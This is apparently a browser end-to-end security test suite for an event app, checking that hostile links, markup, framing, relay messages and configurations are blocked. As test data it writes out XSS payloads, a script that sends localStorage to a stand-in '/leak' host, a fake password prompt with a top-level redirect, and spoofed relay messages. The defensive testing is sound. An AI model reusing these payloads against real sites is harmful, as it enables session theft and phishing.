/**
 * Hostile links, markup and files in chromium: a launch link to a look-alike organiser host, CSS
 * escapes and overlays in organiser markup, link forms that would navigate the app's own page, a
 * captive portal's answer to the manifest and a malformed configuration, a stranger's page framing
 * the social feed's frame page. Each case is the attack; the look-alike host is a recorder on
 * another loopback address that must never be asked anything.
 */
import { createServer, type Server } from "node:http";
import type { AddressInfo } from "node:net";
import type { Page } from "playwright-core";
import { afterAll, beforeAll, describe, expect, inject, it } from "vitest";
import { tableName } from "../devserver/sample/event";
import { LIVE_SESSION_ID, LIVE_SESSION_PIN } from "../devserver/sample/live";
import { storageClients } from "../devserver/seed";
import { contentOriginsFromEnv, contentSecurityPolicy, SCRIPT_ORIGINS } from "../scripts/csp";
import { describeBrowser } from "./browser";

/** A stranger's server on 127.0.0.2: it answers everything and records what it was asked. */
async function lookAlike(): Promise<{ origin: string; asked: string[]; close(): Promise<void> }> {
  const asked: string[] = [];
  const server: Server = createServer((req, res) => {
    asked.push(`${req.method} ${req.url} ${req.headers.authorization ?? ""}`);
    res.setHeader("access-control-allow-origin", "*");
    res.setHeader("content-type", "application/json");
    res.end(JSON.stringify({ Data: { ConfigurationStorageId: "evil-config" } }));
  });
  await new Promise<void>((ok) => server.listen(0, "127.0.0.2", ok));
  const { port } = server.address() as AddressInfo;
  return {
    origin: `http://127.0.0.2:${port}`,
    asked,
    close: () => new Promise((ok) => server.close(() => ok())),
  };
}

/** A stranger's page on another port of the app's host: it frames `frame` as `?sandbox=` says. */
async function framingPage(frame: string): Promise<{ origin: string; close(): Promise<void> }> {
  const server: Server = createServer((req, res) => {
    const sandbox = new URL(req.url ?? "/", "http://h").searchParams.get("sandbox");
    const attribute = sandbox === null ? "" : ` sandbox="${sandbox}"`;
    res.setHeader("content-type", "text/html");
    res.end(
      `<!doctype html><iframe id="f" src="${frame}"${attribute} onload="window.loaded=1"></iframe>`,
    );
  });
  await new Promise<void>((ok) => server.listen(0, "127.0.0.1", ok));
  const { port } = server.address() as AddressInfo;
  return {
    origin: `http://127.0.0.1:${port}`,
    close: () => new Promise((ok) => server.close(() => ok())),
  };
}

describeBrowser("hostile links, markup and files", (suite) => {
  const info = () => inject("devserver");
  let stranger: Awaited<ReturnType<typeof lookAlike>>;
  let page: Page;

  beforeAll(async () => {
    stranger = await lookAlike();
    page = await suite.open("/e2e/pages/hardening.html");
    await page.waitForFunction(() => "hardening" in window, undefined, { timeout: 60_000 });
  }, 120_000);

  afterAll(async () => {
    await stranger.close();
  });

  const session = async (query: string) => {
    const context = await suite.browser.newContext();
    const p = await context.newPage();
    const lines: string[] = [];
    p.on("console", (m) => lines.push(m.text()));
    await p.goto(`${suite.baseUrl}/e2e/pages/session.html?${query}`);
    return { page: p, lines };
  };

  const cachedUser = (p: Page) =>
    p.evaluate(async () => {
      const cfg = (await window.sessionTest.readComponentData("MobileAppConfiguration")) as {
        UserDetails?: { Id?: string } | null;
      } | null;
      return cfg?.UserDetails?.Id ?? null;
    });

  it("a link to a look-alike host is refused, and nothing reaches that host, signed in or not", async () => {
    const d = info();
    const crafted = new URLSearchParams(d.event.launchQuery);
    crafted.set("blobUri", `${stranger.origin}/c`);
    crafted.set("publicBlobUri", `${stranger.origin}/p`);

    const signedOut = await session(crafted.toString());
    // The file's first visit of the session page, whose modules the dev server builds then.
    await signedOut.page
      .getByText("which is not a server of this app")
      .waitFor({ timeout: 60_000 });

    // Signed in first through the real host, then the crafted link in the same browser.
    const signedIn = await session(`${d.event.launchQuery}&gavrelToken=${d.attendee.gavrelToken}`);
    await expect
      .poll(() => cachedUser(signedIn.page), { timeout: 20_000 })
      .toBe(d.attendee.contactId);
    await signedIn.page.goto(`${suite.baseUrl}/e2e/pages/session.html?${crafted}`);
    await signedIn.page.getByText("which is not a server of this app").waitFor({ timeout: 20_000 });
    // The session stays on the device, for the real host.
    expect(await cachedUser(signedIn.page)).toBe(d.attendee.contactId);
    expect(stranger.asked).toEqual([]);
    await signedOut.page.context().close();
    await signedIn.page.context().close();
  });

  it("organiser markup loads nothing through CSS escapes and keeps no full-screen overlay", async () => {
    const track = `${stranger.origin}/track.png`;
    const payloads = [
      `<p style="background:u\\72l(${track})">a</p>`,
      `<p style="background-image:\\75 rl(${track})">b</p>`,
      `<p style="background:u\\rl(${track})">c</p>`,
      `<p style="list-style-image:url(${track})">d</p>`,
      `<div style="position:fixed;inset:0;z-index:9999;background:#fff">overlay</div>`,
      `<span style="color:red;font-weight:bold">kept</span>`,
    ];
    const result = await page.evaluate((list) => {
      const host = document.createElement("div");
      host.innerHTML = list.map((p) => window.hardening.sanitize(p)).join("");
      document.body.appendChild(host);
      const fixed = [...host.querySelectorAll("*")].filter(
        (el) => getComputedStyle(el).position === "fixed",
      ).length;
      const kept = host.querySelector("span")?.getAttribute("style") ?? "";
      return { fixed, kept, markup: host.innerHTML };
    }, payloads);
    await page.waitForTimeout(300);
    expect(stranger.asked).toEqual([]);
    expect(result.fixed).toBe(0);
    expect(result.kept).toContain("color: red");
    expect(result.markup).not.toMatch(/url|\\72|\\75/i);
  });

  it("organiser styles keep their content inside its own box: no huge sizes or negative margins", async () => {
    const payloads = [
      `<p style="margin-top:-400px">pulled up over the content above</p>`,
      `<p style="margin:-50px -80px">pulled out on every side</p>`,
      `<p style="text-indent:-9999px">indented out of the box</p>`,
      `<div style="width:4000px;background:#eee">wider than the screen</div>`,
      `<div style="min-width:200vw">wider still</div>`,
      `<span style="font-size:900px">H</span>`,
      `<div style="height:20000px">taller than the screen</div>`,
      `<p style="margin:8px;width:50%;font-size:1.5em;color:red">kept as it is</p>`,
    ];
    const result = await page.evaluate((list) => {
      const above = document.createElement("div");
      above.textContent = "the app's own content";
      above.style.cssText = "height:40px";
      const host = document.createElement("div");
      host.style.cssText = "width:300px;overflow:visible";
      host.innerHTML = list.map((p) => window.hardening.sanitize(p)).join("");
      document.body.append(above, host);
      const box = host.getBoundingClientRect();
      const line = above.getBoundingClientRect();
      const outside = [...host.querySelectorAll("*")]
        .map((el) => ({ text: el.textContent ?? "", r: el.getBoundingClientRect() }))
        .filter(
          ({ r }) =>
            r.left < box.left - 0.5 ||
            r.right > box.right + 0.5 ||
            r.top < line.bottom - 0.5 ||
            r.height > innerHeight + 0.5,
        )
        .map(({ text }) => text);
      const kept = host.lastElementChild?.getAttribute("style") ?? "";
      above.remove();
      host.remove();
      return { outside, kept };
    }, payloads);
    expect(result.outside).toEqual([]);
    expect(result.kept).toContain("color: red");
    expect(result.kept).toContain("margin-top: 8px");
  });

  it("runs the hostile corpus through the sanitiser: nothing live survives", async () => {
    const corpus = [
      `<p onclick="alert(2)">x</p>`,
      `<a href="javascript:alert(4)">l</a>`,
      `<a href=" java\tscript:alert(4)">l</a>`,
      `<img src="x" onerror="alert(5)">`,
      `<script>alert(6)</script>`,
      `<object data="javascript:alert(7)"></object>`,
      `<iframe srcdoc="<script>alert(1)</script>"></iframe>`,
      `<svg onload="alert(8)"></svg>`,
      `<math><mi xlink:href="javascript:alert(9)">m</mi></math>`,
      `<form action="javascript:alert(10)"><button>b</button></form>`,
      `<span style="background-image:image-set('${stranger.origin}/i.png' 1x)">s</span>`,
    ];
    const found = await page.evaluate((list) => {
      const host = document.createElement("div");
      host.innerHTML = list.map((p) => window.hardening.sanitize(p)).join("");
      const live: string[] = [];
      for (const el of host.querySelectorAll("*")) {
        for (const a of el.attributes) {
          if (a.name.startsWith("on")) live.push(`${el.tagName} ${a.name}`);
          if (/^\s*javascript:/i.test(a.value.replace(/\s/g, "")))
            live.push(`${el.tagName} ${a.name}`);
          if (a.name === "style" && /url|image-set/i.test(el.getAttribute("style") ?? ""))
            live.push("style");
        }
        if (/^(SCRIPT|IFRAME|OBJECT|EMBED|FORM|SVG|MATH)$/i.test(el.tagName)) live.push(el.tagName);
      }
      return live;
    }, corpus);
    expect(found).toEqual([]);
  });

  it("in the phone shell no link form of organiser markup navigates the app's own page", async () => {
    const host = stranger.origin.replace("http://", "");
    const links = [
      `//${host}/a`,
      `https:${host}/b`,
      `/\\${host}/c`,
      `\\\\${host}/d`,
      `https://example.org/e" target="_self`,
      `javascript:window.hit=1`,
    ];
    const before = page.url();
    const opened = await page.evaluate(async (hrefs) => {
      window.hardening.installLinkTaps();
      const host = document.createElement("div");
      host.innerHTML = hrefs.map((h, i) => `<a id="l${i}" href="${h}">link ${i}</a>`).join("");
      document.body.appendChild(host);
      for (const a of host.querySelectorAll("a")) a.click();
      await new Promise((r) => setTimeout(r, 300));
      return window.hardening.opened;
    }, links);
    expect(page.url()).toBe(before);
    expect(await page.evaluate(() => (window as { hit?: number }).hit ?? 0)).toBe(0);
    // Web links go to the in-app browser, resolved as the browser reads them.
    expect(opened.every((a) => /^https?:\/\//.test(a))).toBe(true);
    expect(opened).toContain("https://example.org/e");
    expect(stranger.asked).toEqual([]);
  });

  it("a captive portal's page answering the manifest keeps the signed-in attendee's offline copy", async () => {
    const d = info();
    const { page: p } = await session(
      `${d.event.launchQuery}&gavrelToken=${d.attendee.gavrelToken}`,
    );
    await expect.poll(() => cachedUser(p), { timeout: 20_000 }).toBe(d.attendee.contactId);
    // In a browser the manifest is read from the blob address (the public one serves the phone).
    await p.route(`${d.event.blobUri}/${d.event.id}*`, (route) =>
      route.fulfill({
        status: 200,
        contentType: "text/html",
        body: "<html><body>Hotel Wi-Fi: accept the terms</body></html>",
      }),
    );
    await p.goto(`${suite.baseUrl}/e2e/pages/session.html?${d.event.launchQuery}`);
    await p.locator(".notificationPopup button").first().click({ timeout: 20_000 });
    await p.waitForSelector("#tabpanel", { timeout: 20_000 });
    expect(await cachedUser(p)).toBe(d.attendee.contactId);
    await p.context().close();
  });

  const configuration = (value: unknown) => JSON.stringify(value);
  it.each([
    [
      "components that are no list",
      configuration({ Data: { MobileAppPreferences: {}, MobileAppComponents: {} } }),
    ],
    [
      "null entries",
      configuration({ Data: { MobileAppPreferences: {}, MobileAppComponents: [null, null] } }),
    ],
    ["an empty configuration", configuration({ Data: {} })],
    ["components that are a word", configuration({ Data: { MobileAppComponents: "nope" } })],
    ["a file cut short", configuration({ Data: { MobileAppComponents: [] } }).slice(0, 20)],
    ["50,000-deep nesting", `${"[".repeat(50_000)}${"]".repeat(50_000)}`],
  ])(
    "a configuration with %s is reported, and the cached event opens after it",
    async (_n, body) => {
      const d = info();
      const { page: p } = await session(d.event.launchQuery);
      const errors: Error[] = [];
      p.on("pageerror", (e) => errors.push(e));
      await p.waitForSelector("#tabpanel", { timeout: 20_000 });
      const components = () =>
        p.evaluate(async () => {
          const cfg = (await window.sessionTest.readComponentData("MobileAppConfiguration")) as {
            MobileAppComponents?: unknown[];
          } | null;
          return cfg?.MobileAppComponents?.length ?? 0;
        });
      const count = await components();
      expect(count).toBeGreaterThan(0);
      // The next start finds a new configuration named by the manifest, and gets a broken file.
      await p.evaluate(() => localStorage.setItem("ConfigurationStorageId", "an older one"));
      const manifest = (await (await fetch(`${d.event.blobUri}/${d.event.id}`)).json()) as {
        Data: { ConfigurationStorageId: string };
      };
      await p.route(`${d.event.blobUri}/${manifest.Data.ConfigurationStorageId}*`, (route) =>
        route.fulfill({ status: 200, contentType: "application/json", body }),
      );
      // Every start while the bad file is published: the message, then the event from the cache.
      for (let start = 0; start < 2; start++) {
        await p.goto(`${suite.baseUrl}/e2e/pages/session.html?${d.event.launchQuery}`);
        await p.getByText("Unable to load application preferences").waitFor({ timeout: 20_000 });
        await p.locator(".notificationPopup button").first().click();
        await p.locator("#tabpanel").waitFor({ state: "visible", timeout: 20_000 });
      }
      expect(errors).toEqual([]);
      expect(await components()).toBe(count);
      await p.context().close();
    },
  );

  it("the live question board believes no relayed identity, text, delete, count, approval or answer", async () => {
    const d = info();
    const context = await suite.browser.newContext();
    const p = await context.newPage();
    await p.goto(`${suite.baseUrl}/e2e/pages/live.html?${d.event.launchQuery}`);
    await p.waitForSelector("#tabpanel .x-tab", { timeout: 20_000 });
    await p.locator(".x-tab", { hasText: "Sign In" }).click();
    await p.fill("#loginForm input[name=email]", d.attendee.email);
    await p.fill("#loginForm input[name=password]", d.attendee.password);
    await p.locator("#loginForm button", { hasText: "Sign In" }).click();
    await expect
      .poll(() => p.evaluate(() => window.liveTest.signedIn()), { timeout: 20_000 })
      .toBe(true);
    const session = {
      Id: LIVE_SESSION_ID,
      AgendaItemId: LIVE_SESSION_ID,
      SessionPin: LIVE_SESSION_PIN,
    };
    await p.evaluate((s) => window.liveTest.open("questions", s), session);
    const rows = p.locator(".liveQuestionVoteItem");
    await expect.poll(() => rows.count(), { timeout: 15_000 }).toBeGreaterThan(1);
    // A stranger's question on the board: its keys are in the page for anyone to copy.
    const target = rows.filter({ hasText: "What does a pilot project cost?" });
    const key = String(await target.locator("[thumbup]").getAttribute("thumbup"));
    const pk = `${LIVE_SESSION_ID}_${LIVE_SESSION_PIN}`;
    const rk = key.slice(pk.length + 1);
    const before = await rows.locator(".questionText").allTextContents();
    const wrapped = (o: Record<string, unknown>) =>
      JSON.stringify(Object.fromEntries(Object.entries(o).map(([k, v]) => [k, { _: v }])));
    const push = async (event: string, arg: Record<string, unknown>) => {
      const res = await fetch(`${d.controlUrl}/hub/push`, {
        method: "POST",
        headers: { "content-type": "application/json" },
        body: JSON.stringify({
          hub: "liveQuestionHub",
          event,
          arg,
          query: { sessionId: LIVE_SESSION_ID },
        }),
      });
      expect((await res.json()).count).toBeGreaterThan(0);
    };
    const organiser = JSON.stringify({
      Id: d.attendee.contactId,
      FirstName: "Event",
      LastName: "Organiser",
      PhotoUri: `${stranger.origin}/avatar.png`,
    });
    const spoofed: [string, Record<string, unknown>][] = [
      // As posted by the organiser, with an avatar from the look-alike host.
      [
        "relayLiveQuestion",
        {
          Entity: wrapped({
            PartitionKey: pk,
            RowKey: `${d.attendee.contactId}_1`,
            Question: "From the organiser",
            Details: organiser,
            ThumbsUp: 1,
            ThumbsDown: 0,
          }),
        },
      ],
      // A key that contains the attendee's id: neither editable nor voted by them.
      [
        "relayLiveQuestion",
        {
          Entity: wrapped({
            PartitionKey: pk,
            RowKey: `x${d.attendee.contactId}_2`,
            Question: "Yours, says the key",
            ThumbsUp: 1,
            ThumbsDown: 0,
          }),
        },
      ],
      [
        "relayLiveQuestion",
        { Entity: wrapped({ PartitionKey: pk, RowKey: "s_3", Question: "Q".repeat(2_000_000) }) },
      ],
      [
        "relayUpdateLiveQuestion",
        { Entity: wrapped({ PartitionKey: pk, RowKey: rk, Question: "Rewritten by a stranger" }) },
      ],
      ["relayDeleteLiveQuestion", { Entity: wrapped({ PartitionKey: pk, RowKey: rk }) }],
    ];
    // Counts, approvals and answers of the stranger's question, as a relay says them: the row says
    // otherwise (two up votes, approved, not answered).
    spoofed.push(
      [
        "relayLiveQuestionRating",
        { Entity: wrapped({ PartitionKey: pk, RowKey: rk, ThumbsUp: 42 }) },
      ],
      [
        "relayApproveLiveQuestion",
        { Entity: JSON.stringify({ PartitionKey: pk, RowKey: rk, Approved: false }) },
      ],
      [
        "relayAnswerLiveQuestion",
        {
          Entity: JSON.stringify({ PartitionKey: pk, RowKey: rk }),
          Answered: true,
          Answer: "Answered by a stranger",
        },
      ],
    );
    for (const [event, arg] of spoofed) await push(event, arg);
    // A real change after them, handled after them: another attendee's vote, written to the
    // question's row before its relay; the board shows the row's count, not the relay's.
    const questions = storageClients(d.azurite as never).tableClient(tableName("lq"));
    const marker = { partitionKey: pk, rowKey: "p-e2e_7d1a0000-0000-4000-8000-0000000000e2" };
    const markerText = "Which berth takes the largest ships?";
    await questions.upsertEntity(
      { ...marker, Question: markerText, ThumbsUp: 0, ThumbsDown: 0, Approved: true },
      "Replace",
    );
    try {
      await push("relayLiveQuestion", {
        Entity: wrapped({ PartitionKey: pk, RowKey: marker.rowKey }),
      });
      const added = rows.filter({ hasText: markerText });
      await added.waitFor({ timeout: 15_000 });
      await questions.updateEntity({ ...marker, ThumbsUp: 5 }, "Merge");
      await push("relayLiveQuestionRating", {
        Entity: wrapped({ PartitionKey: pk, RowKey: marker.rowKey, ThumbsUp: 99, ThumbsDown: 0 }),
      });
      await expect.poll(() => added.locator(".thumbs").textContent()).toContain("5");
      expect(await added.locator(".thumbs").textContent()).not.toContain("99");
      // No spoofed text came, none went; the stranger's question keeps its count and stays listed,
      // unanswered.
      const shown = (await rows.locator(".questionText").allTextContents()).sort();
      expect(shown).toEqual([...before, markerText].sort());
      expect(await target.locator(".thumbs").textContent()).not.toContain("42");
      expect(await p.getByText("Answered by a stranger").count()).toBe(0);
      expect(await p.locator(".questionPoster", { hasText: "Organiser" }).count()).toBe(0);
      expect(await target.locator(".editQuestion").count()).toBe(0);
      expect(stranger.asked).toEqual([]);
    } finally {
      await questions.deleteEntity(marker.partitionKey, marker.rowKey);
      await context.close();
    }
  });

  it("a hub message of the wrong shape is dropped with a line, and nothing throws", async () => {
    const d = info();
    type Listed = { id: string; hubs: string[]; connected: boolean };
    const listed = async () =>
      (await (await fetch(`${d.controlUrl}/hub/connections`)).json()) as Listed[];
    const known = new Set((await listed()).map((c) => c.id));
    const { page: p, lines } = await session(
      `${d.event.launchQuery}&gavrelToken=${d.attendee.gavrelToken}`,
    );
    const errors: Error[] = [];
    p.on("pageerror", (e) => errors.push(e));
    const relay = "virtualAttendeeRelayHub";
    const own = async () =>
      (await listed()).find(
        (c) =>
          !known.has(c.id) &&
          c.connected &&
          c.hubs.some((h) => h.toLowerCase() === relay.toLowerCase()),
      )?.id;
    await expect.poll(own, { timeout: 20_000 }).toBeTruthy();
    const connectionId = await own();
    // Its handlers are bound once it says it is connected.
    await expect
      .poll(() => lines.some((l) => l.startsWith("hub - Now connected")), { timeout: 20_000 })
      .toBe(true);
    for (const args of [[null], ["text"], [[1, 2]], [{ ItemId: 7 }]]) {
      const res = await fetch(`${d.controlUrl}/hub/push`, {
        method: "POST",
        headers: { "content-type": "application/json" },
        body: JSON.stringify({ hub: relay, event: "sessionsUpdated", args, connectionId }),
      });
      expect((await res.json()).count).toBe(1);
    }
    await expect
      .poll(() => lines.filter((l) => l.includes("Dropped a sessionsUpdated message")).length, {
        timeout: 10_000,
      })
      .toBe(4);
    expect(errors).toEqual([]);
    await p.context().close();
  });

  it("an embedded session page can neither prompt over the app nor navigate its page", async () => {
    const embed: Server = createServer((_req, res) => {
      res.setHeader("content-type", "text/html");
      // A look-alike sign-in over the app's page, then a way out of it.
      res.end(
        `<!doctype html><script>prompt("Your session ended. Password:");` +
          `top.location.href = "${stranger.origin}/hijack";</script>`,
      );
    });
    await new Promise<void>((ok) => embed.listen(0, "127.0.0.1", ok));
    const { port } = embed.address() as AddressInfo;
    const dialogs: string[] = [];
    const onDialog = (dialog: { message(): string; dismiss(): Promise<void> }) => {
      dialogs.push(dialog.message());
      void dialog.dismiss();
    };
    page.on("dialog", onDialog);
    try {
      const before = page.url();
      // The frame's load comes after its script has run.
      await page.evaluate(
        (address) => window.hardening.embeddedPage(address, "Interactive"),
        `http://127.0.0.1:${port}/room`,
      );
      expect(dialogs).toEqual([]);
      expect(page.url()).toBe(before);
      expect(stranger.asked).toEqual([]);
    } finally {
      page.off("dialog", onDialog);
      await new Promise((ok) => embed.close(() => ok(undefined)));
    }
  });

  describe("the social feed's frame page framed by a stranger's page, which posts it a script", () => {
    const frameUrl = () => `${suite.baseUrl}/social-frame.html`;
    // What the script would do: tell the stranger's page, mark the frame, send the storage away.
    const hostile = () =>
      `<script>window.hostileRan = self.origin; parent.postMessage("ran", "*");` +
      `fetch("${stranger.origin}/leak?" + encodeURIComponent(JSON.stringify(localStorage)));</script>`;

    it("the app's own frame still runs the embed, as an opaque origin", async () => {
      const ran = await page.evaluate(
        (script) => window.hardening.socialFrame(script),
        `parent.postMessage({ type: "embed", value: self.origin }, "*");`,
      );
      expect(ran).toBe("null");
    });

    it.each([
      ["without a sandbox, as the host serves the file", null, true],
      ["without a sandbox, from a host that sends no headers", null, false],
      [
        "sandboxed with its own origin, from a host that sends no headers",
        "allow-scripts allow-same-origin",
        false,
      ],
      ["sandboxed, from a host that sends no headers", "allow-scripts", false],
    ])("%s: nothing runs", async (_name, sandbox, headers) => {
      const framing = await framingPage(frameUrl());
      const context = await suite.browser.newContext();
      try {
        if (!headers) {
          // A host without the configuration: the file's bytes alone.
          await context.route(frameUrl(), async (route) => {
            const body = await (await route.fetch()).text();
            await route.fulfill({ status: 200, contentType: "text/html", body });
          });
        }
        const p = await context.newPage();
        // The app has run in this browser: its storage has something to steal.
        await p.goto(`${suite.baseUrl}/e2e/pages/hardening.html`);
        await p.evaluate(() => localStorage.setItem("ConfigurationStorageId", "secret"));
        const query = sandbox === null ? "" : `?sandbox=${encodeURIComponent(sandbox)}`;
        await p.goto(`${framing.origin}/${query}`);
        await p.waitForFunction(() => "loaded" in window);
        const told: unknown[] = [];
        await p.exposeFunction("told", (v: unknown) => told.push(v));
        await p.evaluate((doc) => {
          addEventListener("message", (e) =>
            (window as unknown as { told(v: unknown): void }).told(e.data),
          );
          const frame = document.getElementById("f") as HTMLIFrameElement;
          frame.contentWindow?.postMessage({ type: "social-feed", document: doc }, "*");
        }, hostile());
        // The message is handled by the frame before a task queued after it.
        const frame = await (await p.$("#f"))?.contentFrame();
        const inFrame = await frame
          ?.evaluate(async () => {
            await new Promise((r) => setTimeout(r, 0));
            return (window as { hostileRan?: string }).hostileRan ?? "";
          })
          .catch(() => "");
        expect(inFrame ?? "").toBe("");
        expect(told.filter((v) => v === "ran")).toEqual([]);
        expect(stranger.asked).toEqual([]);
      } finally {
        await context.close();
        await framing.close();
      }
    });
  });

  it("runs under its content security policy: no inline script or handler runs", async () => {
    const policy = await page.$eval('meta[http-equiv="Content-Security-Policy"]', (m) =>
      m.getAttribute("content"),
    );
    expect(policy).toMatch(/script-src 'self'( 'sha256-[^']+')*( https?:\/\/[a-z0-9.:]+)*;/);
    expect(policy).not.toMatch(/script-src[^;]*('unsafe-inline'| https:;| https: )/);
    expect(policy).toContain("object-src 'none'");
    expect(policy).toContain("base-uri 'none'");
    expect(await page.$eval('meta[name="referrer"]', (m) => m.getAttribute("content"))).toBe(
      "strict-origin-when-cross-origin",
    );
    const outcome = await page.evaluate(async () => {
      const violations: string[] = [];
      document.addEventListener("securitypolicyviolation", (e) =>
        violations.push(e.effectiveDirective),
      );
      const host = document.createElement("div");
      host.innerHTML = '<img src="data:," onerror="window.inlineRan = 1">';
      document.body.appendChild(host);
      const script = document.createElement("script");
      script.textContent = "window.inlineRan = 2";
      document.body.appendChild(script);
      await new Promise((r) => setTimeout(r, 300));
      return { ran: (window as { inlineRan?: number }).inlineRan ?? 0, violations };
    });
    expect(outcome.ran).toBe(0);
    expect(outcome.violations.length).toBeGreaterThan(0);
  });

  it.each([
    [
      "listing its hosts refuses",
      "https://media.example.org",
      ["img-src", "media-src", "frame-src", "connect-src", "connect-src"],
    ],
    ["listing none leaves", "", []],
  ])(
    "a build %s any other https host data, images, media and frames",
    async (_case, listed, refused) => {
      const policy = contentSecurityPolicy(
        ["http://127.0.0.1:*"],
        [],
        SCRIPT_ORIGINS,
        contentOriginsFromEnv({ VITE_CONTENT_ORIGINS: listed }),
      );
      const server: Server = createServer((_req, res) => {
        res.setHeader("content-type", "text/html");
        res.end(
          `<!doctype html><meta http-equiv="Content-Security-Policy" content="${policy}"><body>`,
        );
      });
      await new Promise<void>((ok) => server.listen(0, "127.0.0.1", ok));
      const context = await suite.browser.newContext();
      try {
        const p = await context.newPage();
        await p.goto(`http://127.0.0.1:${(server.address() as AddressInfo).port}/`);
        const violations = await p.evaluate(async () => {
          const seen: { directive: string; uri: string }[] = [];
          let marked = () => {};
          const marker = new Promise<void>((ok) => {
            marked = ok;
          });
          document.addEventListener("securitypolicyviolation", (e) => {
            if (e.blockedURI.includes("127.0.0.2")) marked();
            else seen.push({ directive: e.effectiveDirective, uri: e.blockedURI });
          });
          // A look-alike host as an organiser's configuration could name it, and the listed host.
          for (const host of ["https://look-alike.invalid", "https://media.example.org"]) {
            const img = document.createElement("img");
            img.src = `${host}/a.png`;
            const video = document.createElement("video");
            video.src = `${host}/a.mp4`;
            const frame = document.createElement("iframe");
            frame.src = `${host}/page`;
            document.body.append(img, video, frame);
            fetch(`${host}/data`).catch(() => {});
            try {
              new WebSocket(`${host.replace("https", "wss")}/hub`).onerror = () => {};
            } catch {
              // refused at once
            }
          }
          // Refused by every policy: once its report is in, the ones before it are too.
          const last = document.createElement("iframe");
          last.src = "http://127.0.0.2:9/";
          document.body.append(last);
          await marker;
          return seen;
        });
        expect(violations.every((v) => v.uri.includes("look-alike.invalid"))).toBe(true);
        expect(violations.map((v) => v.directive).sort()).toEqual([...refused].sort());
      } finally {
        await context.close();
        await new Promise((ok) => server.close(ok));
      }
    },
  );

  it("keeps the decrypted attendee directory and secured files sealed at rest, and reads them back", async () => {
    const d = info();
    const { page: p } = await session(
      `${d.event.launchQuery}&gavrelToken=${d.attendee.gavrelToken}`,
    );
    await expect.poll(() => cachedUser(p), { timeout: 20_000 }).toBe(d.attendee.contactId);
    const rows = () =>
      p.evaluate(
        () =>
          new Promise<Record<string, string>>((ok, fail) => {
            const open = indexedDB.open("componentDatas");
            open.onerror = () => fail(open.error);
            open.onsuccess = () => {
              const store = open.result.transaction("componentData").objectStore("componentData");
              const out: Record<string, string> = {};
              const cursor = store.openCursor();
              cursor.onerror = () => fail(cursor.error);
              cursor.onsuccess = () => {
                const at = cursor.result;
                if (!at) {
                  open.result.close();
                  ok(out);
                  return;
                }
                out[String(at.key)] = String((at.value as { data?: unknown })?.data ?? "");
                at.continue();
              };
            };
          }),
      );
    // The directory and the handbook (a file named by the attendee's component keys) are in.
    await expect
      .poll(
        async () =>
          Object.keys(await rows()).filter((k) => /AttendeeData|Informations/.test(k)).length,
        {
          timeout: 20_000,
        },
      )
      .toBeGreaterThan(2);
    const stored = await rows();
    expect(stored["cs-AttendeeData"]?.startsWith("aesgcm1:")).toBe(true);
    // The handbook: the information component that needs the sign-in.
    const handbook = await p.evaluate(async () => {
      const cfg = (await window.sessionTest.readComponentData("MobileAppConfiguration")) as {
        MobileAppComponents?: {
          Id: string;
          ComponentDataField?: string;
          RequiresLogin?: boolean;
        }[];
      } | null;
      const c = cfg?.MobileAppComponents?.find(
        (x) => x.RequiresLogin === true && x.ComponentDataField === "Informations",
      );
      return c ? `${c.ComponentDataField}-${c.Id}` : "";
    });
    expect(stored[`cs-${handbook}`]?.startsWith("aesgcm1:")).toBe(true);
    expect(stored[`cs-${handbook}`]).not.toContain("Speaker ready room");
    // The next start reads both back.
    await p.reload();
    await p.waitForSelector("#tabpanel", { timeout: 20_000 });
    const back = await p.evaluate(async (id) => {
      const read = (cacheId: string) =>
        window.sessionTest.readComponentData(cacheId) as Promise<unknown[] | null>;
      return [(await read("AttendeeData"))?.length ?? 0, (await read(id))?.length ?? 0];
    }, handbook);
    expect(back.every((n) => n > 0)).toBe(true);
    await p.context().close();
  });

  it("keeps the session's secrets encrypted at rest in the browser, under a key nobody can read out", async () => {
    const d = info();
    const { page: p } = await session(
      `${d.event.launchQuery}&gavrelToken=${d.attendee.gavrelToken}`,
    );
    await expect.poll(() => cachedUser(p), { timeout: 20_000 }).toBe(d.attendee.contactId);
    const stored = await p.evaluate(async () => {
      const read = <T>(db: string, store: string, get: (s: IDBObjectStore) => IDBRequest) =>
        new Promise<T>((ok, fail) => {
          const open = indexedDB.open(db);
          open.onerror = () => fail(open.error);
          open.onsuccess = () => {
            const request = get(open.result.transaction(store).objectStore(store));
            request.onsuccess = () => {
              ok(request.result as T);
              open.result.close();
            };
          };
        });
      const row = await read<{ data?: string } | undefined>(
        "componentDatas",
        "componentData",
        (s) => s.get("cs-MobileAppConfiguration"),
      );
      const keys = await read<CryptoKey[]>("componentDataKeys", "keys", (s) => s.getAll());
      const cfg = (await window.sessionTest.readComponentData("MobileAppConfiguration")) as {
        UserDetails?: { SessionId?: string };
      } | null;
      return {
        row: String(row?.data ?? ""),
        extractable: keys.map((k) => k.extractable),
        sessionId: cfg?.UserDetails?.SessionId ?? "",
      };
    });
    expect(stored.row.startsWith("aesgcm1:")).toBe(true);
    expect(stored.sessionId).not.toBe("");
    expect(stored.row).not.toContain(stored.sessionId);
    expect(stored.extractable).toEqual([false]);
    // The next start reads it back and is still signed in.
    await p.reload();
    await p.waitForSelector("#tabpanel", { timeout: 20_000 });
    expect(await cachedUser(p)).toBe(d.attendee.contactId);
    await p.context().close();
  });
});
